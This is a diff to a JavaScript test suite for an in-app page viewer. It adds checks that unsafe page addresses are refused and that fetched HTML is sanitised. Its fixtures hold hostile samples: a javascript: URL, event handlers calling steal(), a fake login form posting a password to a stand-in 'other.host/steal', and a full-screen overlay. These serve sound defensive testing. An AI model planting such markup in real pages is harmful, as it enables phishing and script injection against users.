@@ -39,7 +39,7 @@ describe('loading the page', () => {
     expect(req.headers).not.toHaveProperty('Authorization')
   })
 
-  it.each([[''], [null], [undefined]])('a reply whose data is %j shows the block headed "暂无内容"', async (data) => {
+  it.each([[''], [null], [undefined], [42], [{ html: '<p>x</p>' }], [['<p>x</p>']]])('a reply whose data is %j shows the block headed "暂无内容"', async (data) => {
     fake.httpHandler = () => envelope(data)
     const screen = await openViewer(TERMS)
     expect(screen.state.serviceContent).toBe('<div class="section"><div class="section-title">暂无内容</div></div>')
@@ -77,6 +77,20 @@ describe('loading the page', () => {
     expect(fake.requests).toEqual([])
   })
 
+  it.each([
+    ['an outside address', 'http://other.host/page'],
+    ['a protocol-relative address', '//other.host/page'],
+    ['a backslash address browsers read as another host', '/\\other.host/page'],
+    ['a relative path', 'api/appPage/terms'],
+    ['a javascript: address', 'javascript:alert(1)'],
+    ['a path with a control character', '/api/appPage/terms\n'],
+  ])('refuses %s with "页面地址无效" before any request, also on "重新加载"', async (_name, url) => {
+    const screen = await openViewer({ title: '页面', url })
+    await screen.loadContent()
+    expect(screen.state).toMatchObject({ error: '页面地址无效', loading: false, serviceContent: '' })
+    expect(fake.requests).toEqual([])
+  })
+
   it('decodes the query once', async () => {
     fake.httpHandler = () => envelope('x')
     const screen = await openViewer({ title: '隐私政策 & 50%', url: '/api/appPage/privacy' })
@@ -94,6 +108,8 @@ describe('the fragment is made harmless before it is shown', () => {
     '<a href="https://example.com/terms" onclick="steal()">条款全文</a>',
     '<style>body { display: none }</style>',
     '<p class="paragraph" onmouseover="steal()">正文</p>',
+    '<form action="https://other.host/steal" method="post"><input name="password" type="password"><textarea></textarea><select><option>1</option></select><button>登录</button></form>',
+    '<p class="note" style="position:fixed;inset:0">覆盖全屏</p>',
     '</div>',
   ].join('')
 
@@ -105,6 +121,13 @@ describe('the fragment is made harmless before it is shown', () => {
     expect(html).toContain('<p class="paragraph">正文</p>')
     expect(html).toContain('href="https://example.com/terms"')
     expect(html).not.toMatch(/<script|<style|javascript:|\son\w+=/i)
+  })
+
+  it('keeps no form, field or button that could pose as the app, and no style attribute', async () => {
+    fake.httpHandler = () => envelope(HOSTILE)
+    const html = (await openViewer(TERMS)).state.serviceContent
+    expect(html).not.toMatch(/<form|<input|<textarea|<select|<button|style=/i)
+    expect(html).toContain('<p class="note">覆盖全屏</p>')
   })
 
   it('removes scripts hidden in SVG and javascript: frames', () => {
